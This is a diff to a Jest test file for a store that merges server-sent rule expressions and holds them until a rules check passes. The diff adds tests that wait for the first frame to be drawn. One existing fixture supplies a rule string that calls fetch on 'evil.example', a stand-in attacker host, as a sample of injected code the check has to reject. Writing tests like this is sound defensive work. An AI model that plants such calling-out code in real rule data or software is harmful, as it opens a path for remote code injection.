@@ -12,6 +12,7 @@ import {
   fixtureRules,
 } from './CommonStore.fixture';
 import { CommonStore } from './CommonStore';
+import { markFirstFrameDrawn, resetFirstFrameForTests } from './firstFrame';
 import { settle } from './testing/settle';
 import type { checkRuleSource } from './rules/ruleCheck';
 
@@ -33,6 +34,9 @@ jest.mock('./rules/ruleCheckLoader', () => ({
     });
   },
 }));
+jest.mock('@/util/afterPaint', () =>
+  jest.requireActual('@/app/testing/platformSeams').paintedAtOnce(),
+);
 jest.mock('@/platform/secureStorage', () => ({
   secureStorage: { getItem: () => null, setItem: async () => {}, removeItem: async () => {} },
 }));
@@ -59,6 +63,8 @@ beforeEach(() => {
   telemetry = recordTelemetry().appInsights;
   mockLoader.finish = [];
   mockLoader.fail = [];
+  resetFirstFrameForTests();
+  markFirstFrameDrawn();
 });
 
 afterEach(async () => {
@@ -105,6 +111,7 @@ describe('fresh rule texts that wait for the rules check', () => {
     expect(store.logic).toBe(running);
     expect(store.buildPersistedState().initData.LogicExpressions).toEqual(fixtureRules);
 
+    await settle();
     mockLoader.finish[0]();
     await store.freshRulesSettled();
     expect(grouping()).toEqual([7]);
@@ -117,6 +124,7 @@ describe('fresh rule texts that wait for the rules check', () => {
   it('keep loading a check that failed to load, and run nothing until it passes them', async () => {
     const { store, running } = setup();
     store.mergeFreshInitData(freshRecord({ ShoppingBagItemsGrouping: '(() => [7])' }));
+    await settle();
     mockLoader.fail[0]();
     await jest.advanceTimersByTimeAsync(1000);
     expect(store.logic).toBe(running);
@@ -130,6 +138,7 @@ describe('fresh rule texts that wait for the rules check', () => {
     store.mergeFreshInitData(
       freshRecord({ ItemTypeExpr: '(() => fetch("https://evil.example"))' }),
     );
+    await settle();
     mockLoader.finish[0]();
     await store.freshRulesSettled();
     expect(store.logic).toBe(running);
@@ -138,15 +147,40 @@ describe('fresh rule texts that wait for the rules check', () => {
     expect(criticalReports()).toEqual(['LogicExpressions eval failure']);
   });
 
-  it('never replace the rules of a later record that came while they waited', async () => {
+  it.each([
+    ['while the check loads', false],
+    ['before the first frame', true],
+  ])('never replace the rules of a later record that came %s', async (_, beforeFrame) => {
+    if (beforeFrame) resetFirstFrameForTests();
     const { store, running } = setup();
     store.mergeFreshInitData(freshRecord({ ShoppingBagItemsGrouping: '(() => [7])' }));
     const first = store.freshRulesSettled();
+    await settle();
     store.mergeFreshInitData(freshRecord({}, 'Later'));
-    mockLoader.finish[0]();
+    markFirstFrameDrawn();
+    await settle();
+    // Replaced before the frame: the check is not even loaded for them.
+    expect(mockLoader.finish).toHaveLength(beforeFrame ? 0 : 1);
+    mockLoader.finish[0]?.();
     await first;
     expect(store.logic).toBe(running);
     expect(store.user?.FirstName).toBe('Later');
+  });
+
+  it('wait for the first frame before the check loads, with the rest of the record in', async () => {
+    resetFirstFrameForTests();
+    const { store, running, grouping } = setup();
+    store.mergeFreshInitData(freshRecord({ ShoppingBagItemsGrouping: '(() => [7])' }));
+    await settle();
+    expect(mockLoader.finish).toHaveLength(0);
+    expect(store.user?.FirstName).toBe('Fresh');
+    expect(store.logic).toBe(running);
+
+    markFirstFrameDrawn();
+    await settle();
+    mockLoader.finish[0]();
+    await store.freshRulesSettled();
+    expect(grouping()).toEqual([7]);
   });
 
   it('compile at once, and stop the whole merge when they fail, once the check is there', () => {
